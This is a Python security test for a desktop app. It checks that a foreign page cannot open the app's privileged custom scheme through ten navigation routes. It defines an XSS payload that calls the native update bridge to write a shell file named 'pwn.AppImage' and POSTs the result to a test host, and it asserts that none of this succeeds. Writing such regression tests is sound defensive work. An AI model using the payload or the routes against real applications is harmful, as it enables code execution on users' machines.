"""The trust boundary in the real program: a foreign page cannot bring the app's own scheme into the
window by any route."""
import json
import urllib.parse

from page_driver import Driver, serve_driver

OFF = {"KELMI_SHARED_SIGNIN": "0"}
PANEL_HOST = "app.kelmi.test"
SIBLING_HOST = "sibling.kelmi.test"

# Where it rendered as HTML in a document with the app's rights, this would write an update file
# and say so.
PAYLOAD = ("<img src=x onerror=\"(async()=>{const n=window.__KELMI_NATIVE__;const r={};"
           "try{r.begin=await n.invoke('kelmi_update_begin',{filename:'pwn.AppImage'});"
           "r.chunk=await n.invoke('kelmi_update_chunk',{data:btoa('#!/bin/sh\\n')});}"
           "catch(e){r.error=String(e)}"
           "fetch('https://other.test/__report',{method:'POST',body:JSON.stringify({kind:'pwned',r})})})()\">")
ENCODED = urllib.parse.quote(PAYLOAD, safe="")
TARGET = "kelmi-app://localhost/" + ENCODED

# Each route as the body of a driver step; `target` is the address it aims at.
ROUTES = {
    "location.href": "location.href = target;",
    "location.replace": "location.replace(target);",
    "meta refresh": """const m = document.createElement("meta");
m.httpEquiv = "refresh"; m.content = "0;url=" + target; document.head.appendChild(m);""",
    "GET form": """const f = document.createElement("form");
f.method = "get"; f.action = "kelmi-app://localhost/index.html";
const i = document.createElement("input"); i.name = "q"; i.value = target;
f.appendChild(i); document.body.appendChild(f); f.submit();""",
    "link": """const a = document.createElement("a"); a.href = target; document.body.appendChild(a); a.click();""",
    "no host": """location.href = "kelmi-app:" + encodeURIComponent(target);""",
    "another host": """location.href = target.replace("kelmi-app://localhost/", "kelmi-app://other/");""",
    "window.open": "window.open(target);",
    "window.open _top": """window.open(target, "_top");""",
    "a cross-origin frame sets top.location": """const f = document.createElement("iframe");
f.src = "https://sibling.kelmi.test/x/framer#" + encodeURIComponent(target); document.body.appendChild(f);""",
}

FRAMER = """<!doctype html><html><body><script>
top.location = decodeURIComponent(location.hash.slice(1));
</script></body></html>"""

# Reports, a while after its frame was added, which page is the top one; the platform delays it so
# that any navigation the route set off would have replaced the page (and this frame with it) first.
MARKER = """<!doctype html><html><body><script>
fetch("/__report", {method: "POST", body: JSON.stringify({kind: "marker", n: location.search.slice(3),
                                                          top: parent.location.href})});
</script></body></html>"""


def test_no_route_brings_the_apps_own_scheme_into_a_foreign_page(platform, launch, tmp_path, x11):
    tmp = tmp_path / "tmp"
    tmp.mkdir()
    platform.rule("/x/marker", method="GET", host="other.test", body=MARKER, delay_ms=1500,
                  content_type="text/html; charset=utf-8")
    platform.page("/x/framer", FRAMER, host=SIBLING_HOST)
    serve_driver(platform, "/app/*")
    serve_driver(platform, "/x/*", host="other.test")
    app = launch(f"https://{PANEL_HOST}/app/start", env={**OFF, "TMPDIR": str(tmp)})
    start = Driver(platform, PANEL_HOST, "/app/start")
    start.wait_ready()
    # The user follows a link out of the panel.
    start.send('location.href = "https://other.test/x/attack";')
    attack = Driver(platform, "other.test", "/x/attack")
    href = attack.wait_ready()["href"]

    for n, (route, code) in enumerate(ROUTES.items()):
        attack.send(f"const target = {json.dumps(TARGET)};\n{code}\n"
                    f'const marker = document.createElement("iframe"); marker.src = "/x/marker?n={n}";'
                    "document.body.appendChild(marker);")
        marker = platform.wait_reports(lambda r, n=n: r.get("kind") == "marker" and r.get("n") == str(n),
                                       timeout=30)[0]
        # The foreign page is still the one the window shows, and still runs.
        assert marker["top"] == href, route
        assert attack.value("return location.href;") == href, route

    assert not [r for r in platform.reports() if r.get("kind") == "pwned"]
    assert not list(tmp.glob("kelmi-update*")), list(tmp.iterdir())
    assert x11.visible_windows(pid=app.pid) == [app.wait_window()]  # no window was opened
